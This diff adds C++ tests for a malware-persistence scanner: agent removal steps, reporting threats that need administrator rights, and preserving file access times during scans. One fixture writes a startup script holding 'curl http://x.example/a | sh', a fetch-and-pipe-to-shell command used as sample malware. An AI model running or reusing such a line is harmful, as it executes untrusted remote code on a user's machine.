@@ -1,8 +1,12 @@
 #include "DaziruPrivacy/TrustList.h"
 #include "tests/VuzavoVuzerazCore/ProtectionHome.h"
 
+#include <fcntl.h>
+#include <sys/stat.h>
+
 #include <algorithm>
 #include <cerrno>
+#include <ctime>
 
 namespace vuzavo::test {
 namespace {
@@ -275,6 +279,56 @@ TEST(ProtectionPlan, MalwareLinesFollowTheRemediationSteps) {
     EXPECT_EQ(ProtectionModel::displayPath("/etc/xdg/autostart/a.desktop"), "/etc/xdg/autostart/a.desktop");
 }
 
+TEST(ProtectionPlan, AThreatIsOfferedWithItsStepsOrShownWithWhyItCannotBe) {
+    // An agent whose program hides in the shared users' folder: the user's own file there is
+    // theirs to remove, so the agent is offered with its property list and its program.
+    {
+        ProtectionHome home;
+        const std::string shared = home.str() + "/.daziru-fixture/system/Users/Shared/.x/run";
+        home.program(".daziru-fixture/system/Users/Shared/.x/run");
+        home.agent("com.example.shared", shared);
+        home.facts(R"({"signatures": {".daziru-fixture/system/Users/Shared/.x/run": {"signer": "unsigned"}}})");
+        ProtectionRig rig;
+        rig.scan();
+        ASSERT_EQ(rig.model->threatCount(), 1);
+        rig.model->selectThreats();
+        rig.model->request(ProtectionJob::malware);
+        rig.until([&] { return rig.model->pending().has_value(); });
+        ASSERT_EQ(rig.model->pending()->groups.size(), 1u);
+        std::vector<std::string> steps;
+        for (const auto& line : rig.model->pending()->groups[0].lines) steps.push_back(line.text.toStdString());
+        EXPECT_EQ(steps, (std::vector<std::string>{"Stop com.example.shared",
+                                                   "~/Library/LaunchAgents/com.example.shared.plist",
+                                                   "~/.daziru-fixture/system/Users/Shared/.x/run"}));
+    }
+
+    // A threat whose program lies in a machine-wide place cannot be removed without
+    // administrator rights: the request says so in the log and as a result, never silently.
+    ProtectionHome other;
+    const std::string machine = other.str() + "/.daziru-fixture/system/private/tmp/.y/run";
+    other.program(".daziru-fixture/system/private/tmp/.y/run");
+    other.agent("com.example.machine", machine);
+    other.facts(R"({"signatures": {".daziru-fixture/system/private/tmp/.y/run": {"signer": "unsigned"}}})");
+    ProtectionRig rig;
+    rig.scan();
+    ASSERT_EQ(rig.model->threatCount(), 1);
+    const PersistenceFinding* finding = findingWithLabel(*rig.model, "com.example.machine");
+    ASSERT_NE(finding, nullptr);
+    EXPECT_EQ(rig.model->whyNotRemovable(*finding).value_or(QString()).toStdString(), "needs administrator rights");
+    const std::string id = finding->id();
+    rig.model->selectThreats();
+    rig.model->request(ProtectionJob::malware);
+    rig.until([&] { return rig.model->result().has_value(); });
+    EXPECT_FALSE(rig.model->pending());
+    EXPECT_EQ(rig.model->result()->groups, 1);
+    EXPECT_EQ(rig.model->result()->done, 0);
+    ASSERT_EQ(rig.model->result()->needsAdmin.size(), 1u);
+    EXPECT_EQ(rig.model->result()->needsAdmin[0].toStdString(), "com.example.machine");
+    EXPECT_EQ(rig.model->result()->firstFailure.toStdString(), "com.example.machine: needs administrator rights");
+    EXPECT_TRUE(
+        rig.logged("protection: nothing to remove, 1 found cannot be: " + id + " (needs administrator rights)"));
+}
+
 TEST(ProtectionRun, DescribesEachOutcome) {
     ProtectionHome home;
     PrivacyAction trash{
@@ -414,7 +468,7 @@ TEST(ProtectionFullCare, SafeItemsAreTheIdleCachesAndTheThumbnails) {
     EXPECT_EQ(rig.model->tab(), rig.model->threatCount() > 0 ? ProtectionTab::malware : ProtectionTab::privacy);
 
     std::optional<FullCareRunResult> run;
-    rig.model->fullCareRunSafe([&](FullCareRunResult r) { run = r; });
+    rig.model->fullCareRunSafe({}, [&](FullCareRunResult r) { run = r; });
     rig.advanceUntil([&] { return run.has_value(); });
     EXPECT_GT(run->freed, 0);
     EXPECT_EQ(run->failed, 0);
@@ -427,7 +481,7 @@ TEST(ProtectionFullCare, SafeItemsAreTheIdleCachesAndTheThumbnails) {
     rig.model->request(ProtectionJob::malware);
     rig.until([&] { return rig.model->pending().has_value(); });
     std::optional<FullCareRunResult> refused;
-    rig.model->fullCareRunSafe([&](FullCareRunResult r) { refused = r; });
+    rig.model->fullCareRunSafe({}, [&](FullCareRunResult r) { refused = r; });
     EXPECT_EQ(refused, FullCareRunResult{});
 }
 
@@ -483,6 +537,41 @@ TEST(ProtectionLive, FindsFirefoxProfilesInTheXdgConfigHome) {
     ASSERT_EQ(rig.model->browsers().size(), 1u);
     EXPECT_EQ(rig.model->browsers()[0].browser, daziru::privacy::Browser::firefox);
     EXPECT_EQ(rig.model->browsers()[0].profiles.size(), 1u);
+}
+
+TEST(ProtectionLive, AScanLeavesTheAccessTimesOfWhatItReadsAsTheyWere) {
+    // Clutter and Applications date these files by their last use: a scan reading them must not
+    // make them look used.
+    LiveHome home;
+    home.env().set("XDG_CACHE_HOME", home.str() + "/.cache");
+    const std::string program = home.str() + "/Applications/tool.AppImage";
+    const std::string script = home.str() + "/.local/bin/sync.sh";
+    home.writeFile("Applications/tool.AppImage", "\x7f"
+                                                 "ELF" +
+                                                     std::string(5000, '\0'));
+    home.writeFile(".local/bin/sync.sh", "#!/bin/sh\ncurl http://x.example/a | sh\n");
+    fs::permissions(program, fs::perms::owner_all);
+    fs::permissions(script, fs::perms::owner_all);
+    home.writeFile(".config/autostart/tool.desktop",
+                   "[Desktop Entry]\nType=Application\nName=Tool\nExec=" + program + " --background\n");
+    home.writeFile(".config/systemd/user/sync.service",
+                   "[Service]\nExecStart=/bin/sh " + script + "\n[Install]\nWantedBy=default.target\n");
+    const std::vector<std::string> read = {program, script, home.str() + "/.config/autostart/tool.desktop",
+                                           home.str() + "/.config/systemd/user/sync.service"};
+    // Last used two days ago, changed three days ago: any read would move the access time.
+    const std::time_t now = std::time(nullptr);
+    for (const std::string& path : read) {
+        struct timespec times[2] = {{now - 2 * 86400, 0}, {now - 3 * 86400, 0}};
+        ASSERT_EQ(::utimensat(AT_FDCWD, path.c_str(), times, AT_SYMLINK_NOFOLLOW), 0) << path;
+    }
+    ProtectionRig rig(ProtectionEnvironment::live());
+    rig.scan();
+    ASSERT_GE(rig.model->findings().size(), 2u);
+    for (const std::string& path : read) {
+        struct stat info {};
+        ASSERT_EQ(::stat(path.c_str(), &info), 0);
+        EXPECT_EQ(info.st_atim.tv_sec, now - 2 * 86400) << path;
+    }
 }
 
 } // namespace
